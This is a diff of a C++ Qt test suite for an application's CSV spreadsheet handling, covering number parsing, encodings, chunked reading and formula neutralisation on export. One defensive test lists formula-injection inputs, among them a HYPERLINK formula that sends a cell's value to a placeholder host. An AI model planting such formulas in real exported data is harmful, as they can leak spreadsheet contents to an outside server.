@@ -1,10 +1,13 @@
 #include "data/ClientDataSet.h"
+#include "proposal/CsvRowSource.h"
 #include "proposal/ProcessRecord.h"
 #include "proposal/ProposalSheet.h"
 #include "proposal/SheetNumber.h"
 #include "proposal/SpreadsheetText.h"
 #include "support/TestPaths.h"
+#include "support/TypedNumberTexts.h"
 
+#include <QBuffer>
 #include <QTest>
 
 using SpreadsheetText::Row;
@@ -22,6 +25,14 @@ private slots:
     void openQuoteIsRefused();
     void numbers_data();
     void numbers();
+    void sharedTexts_data();
+    void sharedTexts();
+    void ambiguousNumbersTakeTheirColumn_data();
+    void ambiguousNumbersTakeTheirColumn();
+    void rowsAcrossPieces();
+    void encodings_data();
+    void encodings();
+    void exportNeutralisesFormulas();
     void exportedRows();
     void readEntries_data();
     void readEntries();
@@ -59,8 +70,12 @@ void TestSpreadsheet::readBack()
     QString error;
     QVERIFY2(SpreadsheetText::read(SpreadsheetText::write(table), rows, &error), qPrintable(error));
     QCOMPARE(rows.size(), table.size());
-    for (qsizetype i = 0; i < rows.size(); ++i)
-        QCOMPARE(rows.at(i).cells, table.at(i));
+    for (qsizetype i = 0; i < rows.size(); ++i) {
+        QStringList written;
+        for (const QString& cell : table.at(i))
+            written << SpreadsheetText::neutralised(cell);
+        QCOMPARE(rows.at(i).cells, written);
+    }
 }
 
 // The same table as a spreadsheet may save it again: another encoding, tabs, LF only, a last line
@@ -134,45 +149,28 @@ void TestSpreadsheet::numbers_data()
     QTest::newRow("trailing zeros past four") << "1,500000"
                                               << "1,5000"
                                               << "";
-    QTest::newRow("thousands dots") << "1.234.567,89"
-                                    << "1234567,8900"
-                                    << "";
-    QTest::newRow("thousands without decimals") << "1.500"
-                                                << "1500,0000"
-                                                << "";
-    QTest::newRow("currency and blanks") << " R$ 1.234,56 "
-                                         << "1234,5600"
-                                         << "";
     QTest::newRow("no-break space") << "R$\u00A012,00"
                                     << "12,0000"
                                     << "";
-    QTest::newRow("leading zeros") << "0012"
-                                   << "12,0000"
-                                   << "";
     QTest::newRow("comma first") << ",5"
                                  << "0,5000"
                                  << "";
     QTest::newRow("negative") << "-3,2"
-                              << "-3,2000"
-                              << "";
+                              << ""
+                              << "\"-3,2\" é negativo; o valor deve ser 0 ou maior.";
+    QTest::newRow("comma alone") << ","
+                                 << ""
+                                 << "\",\" não é um número.";
     QTest::newRow("empty") << "  "
                            << ""
                            << "";
+    // The numeric fields round decimals past four when left (their mask's form); a cell refuses them.
     QTest::newRow("five decimals") << "1,23456"
                                    << ""
                                    << "\"1,23456\" tem mais de quatro casas decimais.";
     QTest::newRow("dot decimal") << "12.5"
                                  << ""
                                  << "\"12.5\" não é um número: use a vírgula para separar os decimais.";
-    QTest::newRow("misplaced dot") << "1.23,4"
-                                   << ""
-                                   << "\"1.23,4\" não é um número.";
-    QTest::newRow("text") << "abc"
-                          << ""
-                          << "\"abc\" não é um número.";
-    QTest::newRow("two commas") << "1,2,3"
-                                << ""
-                                << "\"1,2,3\" não é um número.";
     QTest::newRow("too large") << "123456789012"
                                << ""
                                << "\"123456789012\" é grande demais.";
@@ -188,6 +186,181 @@ void TestSpreadsheet::numbers()
     QCOMPARE(parsed.empty, parsed.ok && valueText.isEmpty());
     QCOMPARE(parsed.valueText, valueText);
     QCOMPARE(parsed.reason, reason);
+}
+
+// The texts the window's numeric fields read alike (tst_memoedit reads the same table), as the only
+// number of their column.
+void TestSpreadsheet::sharedTexts_data()
+{
+    addTypedNumberTexts();
+}
+
+void TestSpreadsheet::sharedTexts()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, valueText);
+    QFETCH(QString, reason);
+    QList<ProposalSheet::Entry> entries;
+    QList<ProposalSheet::Problem> problems;
+    ProposalSheet::read(SpreadsheetText::write({{"Lote", "Item", "Valor unitário"}, {"1", "1", text}}), entries,
+                        problems);
+    if (valueText.isEmpty()) {
+        QVERIFY(entries.isEmpty());
+        QCOMPARE(problems.size(), 1);
+        QCOMPARE(problems.first().line, 2);
+        QCOMPARE(problems.first().reason, QStringLiteral("valor unitário: ") + reason);
+    } else {
+        QVERIFY(problems.isEmpty());
+        QCOMPARE(entries.size(), 1);
+        QCOMPARE(entries.first().price.valueText, valueText);
+    }
+}
+
+// "2.125" is two thousand one hundred and twenty-five where its own column writes a "," decimal in
+// another row, before or after it; otherwise it is refused with its line.
+void TestSpreadsheet::ambiguousNumbersTakeTheirColumn_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QStringList>("entries"); // "line quantity price"
+    QTest::addColumn<QStringList>("problems");
+    const QByteArray head = "Lote;Item;Quantidade proposta;Valor unitário\n";
+    QTest::newRow("a comma decimal after it") << head + "1;1;;2.125\n1;2;;1,5\n"
+                                              << QStringList {"2 - 2125,0000", "3 - 1,5000"} << QStringList {};
+    QTest::newRow("a comma decimal before it") << head + "1;1;;0,25\n1;2;;12.500\n"
+                                               << QStringList {"2 - 0,2500", "3 - 12500,0000"} << QStringList {};
+    QTest::newRow("only integers besides") << head + "1;1;;3\n1;2;;2.125\n"
+                                           << QStringList {"2 - 3,0000"}
+                                           << QStringList {"3: valor unitário: \"2.125\" é ambíguo: escreva 2125 ou "
+                                                           "2,125, conforme o valor."};
+    QTest::newRow("the comma in another column does not count")
+        << head + "1;1;2,5;2.125\n"
+        << QStringList {}
+        << QStringList {"2: valor unitário: \"2.125\" é ambíguo: escreva 2125 ou 2,125, conforme o valor."};
+    QTest::newRow("refusals in line order") << head + "1;1;1.000;1\n1;2;x;1\n"
+                                            << QStringList {}
+                                            << QStringList {"2: quantidade proposta: \"1.000\" é ambíguo: escreva "
+                                                            "1000 ou 1,000, conforme o valor.",
+                                                            "3: quantidade proposta: \"x\" não é um número."};
+}
+
+void TestSpreadsheet::ambiguousNumbersTakeTheirColumn()
+{
+    QFETCH(QByteArray, bytes);
+    QFETCH(QStringList, entries);
+    QFETCH(QStringList, problems);
+    QList<ProposalSheet::Entry> read;
+    QList<ProposalSheet::Problem> found;
+    ProposalSheet::read(bytes, read, found);
+    QStringList readText;
+    for (const auto& e : read)
+        readText << QStringLiteral("%1 %2 %3")
+                        .arg(e.line)
+                        .arg(e.quantity.empty ? QStringLiteral("-") : e.quantity.valueText, e.price.valueText);
+    QStringList foundText;
+    for (const auto& p : found)
+        foundText << QStringLiteral("%1: %2").arg(p.line).arg(p.reason);
+    QCOMPARE(foundText, problems);
+    QCOMPARE(readText, entries);
+}
+
+// A sheet of several pieces: rows, quoted line breaks, CR LF pairs and UTF-8 sequences cut by the end
+// of a piece read as when the text is read whole.
+void TestSpreadsheet::rowsAcrossPieces()
+{
+    QList<QStringList> table {{"Lote", "Item", "Marca"}};
+    QList<int> lines {1};
+    int line = 2;
+    for (int i = 0; table.size() < 60000; ++i) {
+        const QString brand = i % 3 == 0 ? QStringLiteral("Ação\r\n%1 \"x\"").arg(i)
+                                         : QStringLiteral("Marca;%1 ç").arg(QString(i % 17, u'é'));
+        table.append({QString::number(i / 100), QString::number(i), brand});
+        lines.append(line);
+        line += i % 3 == 0 ? 2 : 1;
+    }
+    const QByteArray bytes = SpreadsheetText::write(table);
+    QVERIFY(bytes.size() > 2 * 1024 * 1024);
+    for (const qsizetype dropped : {qsizetype(3), qsizetype(0)}) { // without and with the byte-order mark
+        QBuffer buffer;
+        buffer.setData(bytes.mid(dropped));
+        QVERIFY(buffer.open(QIODevice::ReadOnly));
+        CsvRowSource source(buffer);
+        SheetRow row;
+        qsizetype i = 0;
+        while (source.next(row)) {
+            QVERIFY(i < table.size());
+            if (row.cells != table.at(i) || row.line != lines.at(i))
+                QFAIL(
+                    qPrintable(QStringLiteral("row %1 at line %2: %3").arg(i).arg(row.line).arg(row.cells.join(u'|'))));
+            ++i;
+        }
+        QCOMPARE(source.errorString(), QString());
+        QCOMPARE(i, table.size());
+        QCOMPARE(source.position(), source.size());
+    }
+}
+
+void TestSpreadsheet::encodings_data()
+{
+    QTest::addColumn<QByteArray>("bytes");
+    QTest::addColumn<QString>("brand"); // of the last row; empty: refused
+    QTest::addColumn<QString>("error");
+    QTest::newRow("UTF-8 without mark") << QByteArray("Marca\nYp\xC3\xAA\n") << QStringLiteral("Ypê") << QString();
+    QTest::newRow("Windows-1252") << QByteArray("Marca\nYp\xEA\n") << QStringLiteral("Ypê") << QString();
+    QTest::newRow("Windows-1252 that looks like nothing else")
+        << QByteArray("Marca\n\xC3 \xAA\n") << QStringLiteral("Ã ª") << QString();
+    QTest::newRow("UTF-8 then a 1252 byte")
+        << QByteArray("Marca\nYp\xC3\xAA\n\nA\xE7\xE3o\n") << QString()
+        << QStringLiteral("Linha 4: a planilha mistura texto em UTF-8 com texto em outra codificação; salve-a de "
+                          "novo como CSV UTF-8.");
+    QTest::newRow("1252 then UTF-8") << QByteArray("Marca\r\nA\xE7\xE3o\r\nYp\xC3\xAA\r\n") << QString()
+                                     << QStringLiteral("Linha 3: a planilha mistura texto em UTF-8 com texto em outra "
+                                                       "codificação; salve-a de novo como CSV UTF-8.");
+    QTest::newRow("marked UTF-8 with a 1252 byte")
+        << QByteArray("\xEF\xBB\xBFMarca\nA\xE7\xE3o\n") << QString()
+        << QStringLiteral("Linha 2: a planilha mistura texto em UTF-8 com texto em outra codificação; salve-a de "
+                          "novo como CSV UTF-8.");
+}
+
+void TestSpreadsheet::encodings()
+{
+    QFETCH(QByteArray, bytes);
+    QFETCH(QString, brand);
+    QFETCH(QString, error);
+    QList<Row> rows;
+    QString found;
+    QCOMPARE(SpreadsheetText::read(bytes, rows, &found), error.isEmpty());
+    QCOMPARE(found, error);
+    if (!brand.isEmpty())
+        QCOMPARE(rows.last().cells, QStringList {brand});
+}
+
+// Texts of the process that a spreadsheet would take for a formula are written with an apostrophe
+// before them, and a brand comes back without it.
+void TestSpreadsheet::exportNeutralisesFormulas()
+{
+    const QStringList risky {"=1+1", "+55 11", "-x", "@SUM(A1)", "\tx", "\rx", "=HYPERLINK(\"http://e/\"&A1)"};
+    QList<QStringList> table {{"Lote", "Item", "Marca", "Valor unitário"}};
+    for (const QString& text : risky)
+        table.append({"1", QString::number(table.size()), text, "1"});
+    table.append({"1", "99", "Ok = bom", "1"});
+    const QByteArray bytes = SpreadsheetText::write(table);
+    for (const QString& text : risky) {
+        QString quoted = text;
+        quoted.replace(u'"', QStringLiteral("\"\""));
+        const bool needsQuotes = text.contains(u'"') || text.front().isSpace();
+        const QString written = needsQuotes ? QStringLiteral("\"'%1\"").arg(quoted) : u'\'' + text;
+        QVERIFY2(QString::fromUtf8(bytes).contains(u';' + written + u';'), qPrintable(written));
+    }
+    QList<ProposalSheet::Entry> entries;
+    QList<ProposalSheet::Problem> problems;
+    ProposalSheet::read(bytes, entries, problems);
+    QVERIFY(problems.isEmpty());
+    QStringList brands;
+    for (const auto& entry : entries)
+        brands << entry.brand;
+    QCOMPARE(
+        brands,
+        (QStringList {"=1+1", "+55 11", "-x", "@SUM(A1)", " x", " x", "=HYPERLINK(\"http://e/\"&A1)", "Ok = bom"}));
 }
 
 void TestSpreadsheet::exportedRows()
